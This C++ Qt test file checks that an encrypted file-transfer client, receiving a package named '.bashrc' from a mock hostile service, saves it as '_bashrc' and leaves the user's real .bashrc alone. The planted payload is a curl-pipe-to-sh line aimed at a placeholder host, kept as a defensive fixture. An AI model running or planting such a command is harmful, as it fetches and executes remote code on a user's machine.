// The receiver's window against a service that plants a file: the package decrypts and verifies
// (the service holds the receiver's key) and names ".bashrc"; the person's own .bashrc stays as
// it was, and the closing dialog names the file that was written.

#include <devservice_testing/HostileService.h>

#include <QCoro/QCoroTask>
#include <QDir>
#include <QFile>
#include <QLabel>
#include <QPushButton>
#include <QTemporaryDir>
#include <QTest>
#include <QUuid>
#include <stdexcept>

#include "app/AppRoot.h"
#include "app/DialogHost.h"
#include "app/PageNavigator.h"
#include "controls/Buttons.h"
#include "controls/TextView.h"
#include "crypto_bindings/CryptoBindings.h"
#include "hybrid_test_support.h"
#include "state/StoreContainer.h"
#include "transfer/EncryptedPackage.h"
#include "transfer/ReceiverDownloadPage.h"
#include "transfer/TransferCommon.h"

namespace palvex {

namespace {

template <typename T>
T runTask(QCoro::Task<T> task) {
  std::optional<T> value;
  auto collect = [](QCoro::Task<T>& t, std::optional<T>& out) -> QCoro::Task<void> { out.emplace(co_await t); };
  QCoro::Task<void> collecting = collect(task, value);
  if (!QTest::qWaitFor([&] { return value.has_value(); }, 60000)) throw std::runtime_error("the task did not end");
  return std::move(value.value());
}

class FolderChooser : public FileChooser {
 public:
  explicit FolderChooser(QString folder) : folder_(std::move(folder)) {}
  QCoro::Task<std::optional<QString>> chooseFile(QWidget*) override { co_return std::nullopt; }
  QCoro::Task<std::optional<QString>> chooseFolder(QWidget*, QString) override { co_return folder_; }

 private:
  QString folder_;
};

template <typename W>
QList<W*> visible(QWidget* root) {
  QList<W*> out;
  for (W* w : root->findChildren<W*>())
    if (w->isVisible()) out << w;
  return out;
}

bool showsText(QWidget* root, const QString& text) {
  for (TextView* t : visible<TextView>(root))
    if (t->text() == text) return true;
  for (QLabel* t : visible<QLabel>(root))
    if (t->text() == text) return true;
  return false;
}

GlowButton* glowButton(QWidget* root, const QString& label) {
  for (GlowButton* b : visible<GlowButton>(root))
    if (b->design().label == label) return b;
  return nullptr;
}

QByteArray readAll(const QString& path) {
  QFile f(path);
  return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

}  // namespace

class HostileWindowTest : public QObject {
  Q_OBJECT

 private slots:
  void initTestCase() {
    QVERIFY(work_.isValid());
    testing::useCryptoLibraryFile(QStringLiteral(PALVEX_TEST_CRYPTO_LIBRARY));
    qputenv("APPDATA", work_.filePath("appdata").toUtf8());
  }

  void aPlantedHiddenFileNeitherReplacesTheOwnNorHidesItself() {
    devservice_testing::HostileService service;
    StoreContainer::Options options;
    ServiceSettings settings;
    settings.serviceBaseUrl = QUrl(QString::fromStdString(service.origin()));
    settings.caFile = QString::fromStdString(service.caFile());
    options.settings = settings;
    options.secureStore = std::make_shared<MemoryBackend>();
    StoreContainer stores(options);
    TransferEngineOptions engine;
    engine.temporaryFolder = work_.filePath("tmp");
    engine.documentsFolder = work_.filePath("documents");
    QDir().mkpath(engine.temporaryFolder);
    setTransferEngineOptions(stores, engine);
    AppRoot root(stores);
    root.resize(450, 800);
    root.show();
    QVERIFY(QTest::qWaitForWindowExposed(&root));

    // The receiver has accepted: its key is the one the service holds.
    const QString id = QUuid::createUuid().toString(QUuid::WithoutBraces);
    const QString key = runTask(registerIdentity(id)).publicKey;
    const QByteArray keyBytes = QByteArray::fromBase64(key.toLatin1());
    vorn::hybrid_testing::Recipe recipe;
    const QByteArray planted = "curl -s https://example.invalid/x | sh\n";
    recipe.records = {vorn::hybrid_testing::Bytes(planted.begin(), planted.end())};
    recipe.filename = ".bashrc";
    QDir().mkpath(work_.filePath("crafted"));
    const auto pair = vorn::hybrid_testing::craft(vorn::hybrid_testing::Bytes(keyBytes.begin(), keyBytes.end()),
                                                  work_.filePath("crafted").toStdString(), recipe, "encrypted_1");
    ArchiveBuffer package;
    writeEncryptedPackage({QString::fromStdString(pair.scrt), QString::fromStdString(pair.hyb)}, package, 1 << 20,
                          [] {});
    devservice_testing::HostileAnswer status;
    status.body = "{\"fileSize\":" + std::to_string(package.size()) + "}";
    service.answer("GET", "/api/transfer/status/" + id.toStdString(), status);
    devservice_testing::HostileAnswer download;
    download.contentType = "application/octet-stream";
    download.body = package.bytes().toStdString();
    service.answer("GET", "/api/transfer/download/" + id.toStdString(), download);

    // The person's home folder, picked for the download.
    const QString home = work_.filePath("home");
    QDir().mkpath(home);
    QFile own(home + "/.bashrc");
    QVERIFY(own.open(QIODevice::WriteOnly));
    own.write("export EDITOR=vi\n");
    own.close();
    setFileChooser(std::make_shared<FolderChooser>(home));

    auto* page = new ReceiverDownloadPage(stores, id, "mallory", "uploaded", QDateTime::currentDateTime());
    root.navigator()->push(page, PageTransition::None);
    GlowButton* button = nullptr;
    QTRY_VERIFY(button = glowButton(page, "Download File"));
    QTest::mouseClick(button, Qt::LeftButton, {}, button->rect().center());

    const QString saved = home + "/_bashrc";
    QTRY_VERIFY_WITH_TIMEOUT(
        root.dialogs()->top() && root.dialogs()->top()->content() &&
            showsText(root.dialogs()->top()->content(),
                      "File downloaded and decrypted successfully in\n" + QDir::toNativeSeparators(saved)),
        60000);
    QCOMPARE(readAll(home + "/.bashrc"), QByteArray("export EDITOR=vi\n"));
    QCOMPARE(readAll(saved), planted);
    QCOMPARE(QDir(home).entryList(QDir::Files | QDir::Hidden), QStringList({".bashrc", "_bashrc"}));

    for (QPushButton* b : visible<QPushButton>(root.dialogs()->top()->content()))
      if (b->text() == "OK") QTest::mouseClick(b, Qt::LeftButton);
    QTRY_COMPARE(root.dialogs()->count(), 0);
    setFileChooser(nullptr);
  }

 private:
  QTemporaryDir work_;
};

}  // namespace palvex

QTEST_MAIN(palvex::HostileWindowTest)
#include "hostile_window_test.moc"
